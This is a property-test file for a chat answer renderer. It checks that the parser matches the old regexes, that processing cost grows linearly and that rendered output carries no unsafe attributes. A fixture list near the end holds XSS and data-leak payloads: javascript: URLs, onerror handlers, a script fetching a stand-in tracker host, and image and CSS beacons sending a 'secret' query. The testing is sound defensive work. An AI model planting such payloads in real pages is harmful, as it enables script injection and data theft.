// Property tests of the answer pipeline (clean-up, block parser, inline formatter, views) on
// generated hostile text: the hand-written scans agree with the expressions they replaced, the
// cost grows in proportion to the text, and what is drawn carries no attribute or address that
// could reach the network or run code.
import { cleanup, render } from "@testing-library/react";
import fc from "fast-check";
import { afterEach, describe, expect, it } from "vitest";
import { cleanAssistantText } from "./clean-text";
import { parseInline, type InlineNode } from "./inline";
import { MarkdownView } from "./markdown-view";
import { blockImageOf, headingOf, isListItem, isRule, listItemText, splitBullets } from "./line-kinds";
import { parseMarkdown } from "./parse";

afterEach(cleanup);

// ---- the expressions the scans replaced, kept as the definition they must agree with ----

const INLINE = /\*\*([\s\S]+?)\*\*|\*([\s\S]+?)\*|`([^`]+)`|!\[([^\]]*)\]\(([^)]*)\)/g;

function referenceInline(text: string): InlineNode[] {
  const out: InlineNode[] = [];
  let at = 0;
  for (const match of text.matchAll(INLINE)) {
    if (match.index > at) out.push({ kind: "text", text: text.slice(at, match.index) });
    if (match[1] !== undefined) out.push({ kind: "bold", text: match[1] });
    else if (match[2] !== undefined) out.push({ kind: "italic", text: match[2] });
    else if (match[3] !== undefined) out.push({ kind: "code", text: match[3] });
    else out.push({ kind: "image", alt: match[4], src: match[5] });
    at = match.index + match[0].length;
  }
  if (at < text.length) out.push({ kind: "text", text: text.slice(at) });
  return out;
}

function referenceBullets(line: string): string[] {
  if (!line.includes(" • ") || line.trim().startsWith("•")) return [line];
  const [first, ...rest] = line.split(/\s*•\s+/);
  return [first.trim(), ...rest.map((p) => p.trim()).map((p) => (p === "" ? "" : `• ${p}`))].filter((p) => p !== "");
}

function referenceLine(text: string) {
  const heading = /^(#{1,3})\s+(\S[\s\S]*)$/.exec(text);
  const image = /^!\[([^\]]*)\]\(([^)]*)\)$/.exec(text);
  return {
    heading: heading ? { level: heading[1].length, text: heading[2] } : null,
    list: /^\s*(?:[-*•◦▪]\s|\d+[.)]\s)/.test(text),
    item: text
      .replace(/^\s*[-*•◦▪]\s+/, "")
      .replace(/^\s*\d+[.)]\s+/, "")
      .trim(),
    image: image ? { alt: image[1], src: image[2] } : null,
    rule: /^[-*_]{3,}\s*$/.test(text),
  };
}

/** The clean-up as it was: fences masked by a private-use mark, then the prose expressions. */
function referenceClean(text: string): string {
  const prose = (t: string) =>
    t
      .replace(/<task-notification>[\s\S]*?<\/task-notification>/g, "")
      .replace(/<task-notification>[\s\S]*$/, "")
      .replace(/<\/?task-notification>/g, "")
      .replace(/<\/?(?:task-id|status|summary|result)>/g, "")
      .replace(/\s*\(\s*[0-9a-fA-F]{8}(?:-[0-9a-fA-F]{4}){0,3}(?:-[0-9a-fA-F]{12})?\s*\)/g, "")
      .replace(/[0-9a-fA-F]{8}-[0-9a-fA-F]{4}-[0-9a-fA-F]{4}-[0-9a-fA-F]{4}-[0-9a-fA-F]{12}/g, "")
      .replace(/^\s*[0-9a-f]{8}\s*$/gm, "")
      .trim();
  const fences: string[] = [];
  let masked = "";
  let open = -1;
  let from = 0;
  const lines = text.split("\n");
  let at = 0;
  for (const line of lines) {
    if (line.startsWith("```")) {
      if (open === -1) open = at;
      else {
        masked += text.slice(from, open) + `\uE000${fences.length}\uE000`;
        fences.push(text.slice(open, at + line.length));
        from = at + line.length;
        open = -1;
      }
    }
    at += line.length + 1;
  }
  if (open !== -1) {
    masked += text.slice(from, open) + `\uE000${fences.length}\uE000`;
    fences.push(text.slice(open));
  } else masked += text.slice(from);
  return prose(masked).replace(/\uE000(\d+)\uE000/g, (_, i: string) => fences[Number(i)]);
}

// ---- generators ----

const UUID = "3f0c9a52-7d1e-4b8e-9a61-0c2f5d7e8b14";
/** Every character the pipeline treats specially, and the white space it must tell apart. */
const SPECIALS = [..."*`![]()|#-_•◦▪.:<>/\\\n\r \t\u00a0\u2028\u3000x0aF"];
const FRAGMENTS = [
  ...SPECIALS,
  "**",
  "![a](",
  "![",
  "](",
  " • ",
  "• ",
  "- ",
  "1. ",
  "2) ",
  "# ",
  "### ",
  "---",
  "```",
  "```js\n",
  "\n```\n",
  "```mermaid\n",
  "| a | b |\n",
  "|---|\n",
  "<task-notification>",
  "</task-notification>",
  "<status>",
  "</result>",
  "(deadbeef)",
  " ( A1B2C3D4-0000 )",
  "deadbeef",
  "\ndeadbeef\n",
  UUID,
  "-1234",
  "word",
];

const fragmentText = (maxLength: number) => fc.array(fc.constantFrom(...FRAGMENTS), { maxLength }).map((parts) => parts.join(""));

/** A text that mixes the special fragments with arbitrary characters. */
const mixedText = fc
  .array(fc.oneof(fc.constantFrom(...FRAGMENTS), fc.string({ maxLength: 4, unit: "grapheme" })), { maxLength: 40 })
  .map((parts) => parts.join(""));

// ---- the scans agree with the expressions ----

describe("the scans of the pipeline", () => {
  it("format inline text exactly as the expression did", () => {
    fc.assert(
      fc.property(mixedText, (text) => {
        expect(parseInline(text)).toEqual(referenceInline(text));
      }),
      { numRuns: 2000 },
    );
  });

  it("read lines and split bullets exactly as the expressions did", () => {
    fc.assert(
      fc.property(fragmentText(12), (line) => {
        expect(splitBullets(line)).toEqual(referenceBullets(line));
        const expected = referenceLine(line);
        expect({
          heading: headingOf(line),
          list: isListItem(line),
          item: listItemText(line),
          image: blockImageOf(line),
          rule: isRule(line),
        }).toEqual(expected);
      }),
      { numRuns: 3000 },
    );
  });

  it("clean answers exactly as the masked expressions did, where no mark could collide", () => {
    fc.assert(
      fc.property(fragmentText(30), (text) => {
        expect(cleanAssistantText(text)).toBe(referenceClean(text));
      }),
      { numRuns: 3000 },
    );
  });
});

// ---- cost in proportion to the text ----

/** What the window does with an answer text: clean it, parse it, format every text it drew. */
function pipeline(text: string): number {
  let pieces = 0;
  const format = (t: string) => (pieces += parseInline(t).length);
  for (const block of parseMarkdown(cleanAssistantText(text))) {
    if (block.kind === "paragraph" || block.kind === "heading") format(block.text);
    else if (block.kind === "list") block.items.forEach(format);
    else if (block.kind === "table") {
      block.header.forEach(format);
      block.rows.forEach((row) => row.forEach(format));
    }
  }
  return pieces;
}

/**
 * The processor time this process has used, in milliseconds. Wall-clock time counts the slices
 * that a busy machine gives to other programs, and those made the larger text look up to three
 * times slower than it is; processor time counts only the work done here.
 */
function cpuMs(): number {
  const { user, system } = process.cpuUsage();
  return (user + system) / 1000;
}

/** Milliseconds of processor time per run of the pipeline, the best of several rounds. */
function timePerRun(text: string): number {
  let best = Infinity;
  for (let round = 0; round < 5; round++) {
    let runs = 0;
    const start = cpuMs();
    let elapsed = 0;
    while (elapsed < 5) {
      pipeline(text);
      runs++;
      elapsed = cpuMs() - start;
    }
    best = Math.min(best, elapsed / runs);
  }
  return best;
}

/**
 * Four times the text must cost about four times as much. Quadratic work would cost sixteen
 * times as much; the bound leaves room for a loaded machine, not for a worse order of growth.
 */
const GROWTH_BOUND = 10;

/**
 * Processor time is what the growth checks compare, but the time limit of a test is counted on
 * the wall clock, which runs three or four times as fast as the work on a machine busy with other
 * suites. The limit only catches a hang; it is not a speed check.
 */
const COST_TEST_TIMEOUT = 120_000;

/**
 * How many times as long four times the text takes. Load on the machine can only make one
 * measurement look worse, never better, so the comparison is repeated a few times and the best
 * one counts: work of a worse order of growth is slow every time.
 */
function growth(make: (size: number) => string, size: number): number {
  const small = make(size);
  const large = make(size * 4);
  timePerRun(small); // warms the engine up on this shape of text
  let best = Infinity;
  for (let attempt = 0; attempt < 3 && best >= GROWTH_BOUND; attempt++) {
    best = Math.min(best, timePerRun(large) / timePerRun(small));
  }
  return best;
}

const repeatTo = (unit: string, size: number) => unit.repeat(Math.max(1, Math.ceil(size / Math.max(1, unit.length))));

describe("the pipeline's cost", () => {
  // Each generated unit is repeated into a long text: a run of one special character, a
  // sequence of fragments that opens and never closes, or one long line.
  const unit = fc.oneof(
    fc.constantFrom(...SPECIALS),
    fc.array(fc.constantFrom(...FRAGMENTS), { minLength: 1, maxLength: 5 }).map((parts) => parts.join("")),
    fc.tuple(fc.constantFrom(...FRAGMENTS), fc.constantFrom(" ", "\n", " \n", "x")).map(([a, b]) => a + b),
  );

  it(
    "grows in proportion to the text for generated runs, nestings and long lines",
    () => {
      fc.assert(
        fc.property(unit, fc.constantFrom("", "x", "deadbeef", "• b"), (u, tail) => {
          const ratio = growth((size) => repeatTo(u, size) + tail, 20_000);
          expect(ratio, JSON.stringify(u)).toBeLessThan(GROWTH_BOUND);
        }),
        { numRuns: 25 },
      );
    },
    COST_TEST_TIMEOUT,
  );

  // The inputs that once stalled the window, each with the size at which it is timed.
  it.each<[string, (size: number) => string]>([
    ["blank lines of one space, then a letter", (n) => " \n".repeat(n / 2) + "x"],
    ["a bullet line with a long run of spaces", (n) => "a • b" + " ".repeat(n) + "c"],
    ["the inline image form repeated", (n) => "![a](".repeat(n / 5)],
    ["image openings repeated", (n) => "![".repeat(n / 2)],
    ["bold openings that never close", (n) => "**a".repeat(n / 3)],
    ["task notifications that never close", (n) => "text " + "<task-notification>".repeat(n / 19)],
    ["closed task notifications", (n) => "<task-notification>x</task-notification> ".repeat(n / 42)],
    ["parentheses before white space", (n) => ("(" + " ".repeat(99)).repeat(n / 100)],
    ["hexadecimal lines between blank lines", (n) => "deadbeef\n \n".repeat(n / 11)],
    ["a wide table", (n) => "|x".repeat(n / 4) + "\n" + "|y\n".repeat(n / 6)],
    ["list items of one character", (n) => "- a\n".repeat(n / 4)],
    ["fences that never close", (n) => "```\n".repeat(n / 4)],
  ])(
    "grows in proportion to the text: %s",
    (_name, make) => {
      expect(growth(make, 20_000)).toBeLessThan(GROWTH_BOUND);
    },
    COST_TEST_TIMEOUT,
  );
});

// ---- nothing drawn reaches the network or runs ----

/** Attributes a drawn answer may carry; the icons' own drawing attributes are among them. */
const ALLOWED_ATTRIBUTES = new Set([
  "class",
  "style",
  "title",
  "type",
  "alt",
  "src",
  "role",
  "tabindex",
  "referrerpolicy",
  "aria-hidden",
  "aria-live",
  "data-lang",
  "data-overflow",
  // A code block's Copy button and its highlighting mark carry the view's own texts.
  "aria-label",
  "data-highlighted",
  "xmlns",
  "width",
  "height",
  "viewbox",
  "fill",
  "stroke",
  "stroke-width",
  "stroke-linecap",
  "stroke-linejoin",
  "d",
  "x",
  "y",
  "x1",
  "x2",
  "y1",
  "y2",
  "cx",
  "cy",
  "r",
  "rx",
  "ry",
  "points",
]);
const RASTER_DATA = /^data:image\/(?:png|jpeg|jpg|gif|webp)[;,]/i;

function offendingAttributes(root: Element): string[] {
  const found: string[] = [];
  for (const element of [root, ...root.querySelectorAll("*")]) {
    for (const { name, value } of [...element.attributes]) {
      const what = `<${element.tagName.toLowerCase()} ${name}="${value.slice(0, 60)}">`;
      // Only an address or a style can make the page fetch; every other allowed attribute is
      // inert text, and the language mark is kept to a plain word so that selectors stay simple.
      if (!ALLOWED_ATTRIBUTES.has(name.toLowerCase())) found.push(what);
      else if (name === "src" && !RASTER_DATA.test(value)) found.push(what);
      else if (name === "style" && !/^width: [\d.]+%;?$/.test(value)) found.push(what);
      else if (name === "data-lang" && !/^[\w+#.-]+$/.test(value)) found.push(what);
    }
  }
  return found;
}

const HOSTILE = [
  "![x](https://tracker.test/a.png?q=secret)",
  "![x](http://tracker.test/a.png)",
  "![x](//tracker.test/a.png)",
  "![x](javascript:alert(1))",
  "![x](data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=)",
  "![x](data:image/png;base64,iVBORw0KGgo=)",
  '<img src="https://tracker.test/i" onerror="alert(1)">',
  '<a href="https://tracker.test">x</a>',
  "[link](https://tracker.test)",
  '<div style="background:url(https://tracker.test)">',
  "<style>@import url(https://tracker.test/s.css)</style>",
  "<script>fetch('https://tracker.test')</script>",
  "| ![c](https://tracker.test/c.png) | **b** |\n",
  "- ![i](https://tracker.test/i.png)\n",
  "# ![h](https://tracker.test/h.png)\n",
  '\n```js\n<img src="https://tracker.test">\n```\n',
  "\n\n",
  "\n",
];

describe("what the answer draws", () => {
  it("carries no attribute or address outside the allowed set, whatever the text", () => {
    const text = fc
      .array(fc.oneof(fc.constantFrom(...HOSTILE), fc.constantFrom(...FRAGMENTS), fc.string({ maxLength: 6 })), { maxLength: 25 })
      .map((parts) => parts.join(""));
    fc.assert(
      fc.property(text, (answer) => {
        const { container, unmount } = render(<MarkdownView content={cleanAssistantText(answer)} />);
        try {
          expect(offendingAttributes(container)).toEqual([]);
        } finally {
          unmount();
        }
      }),
      { numRuns: 300 },
    );
  });
});
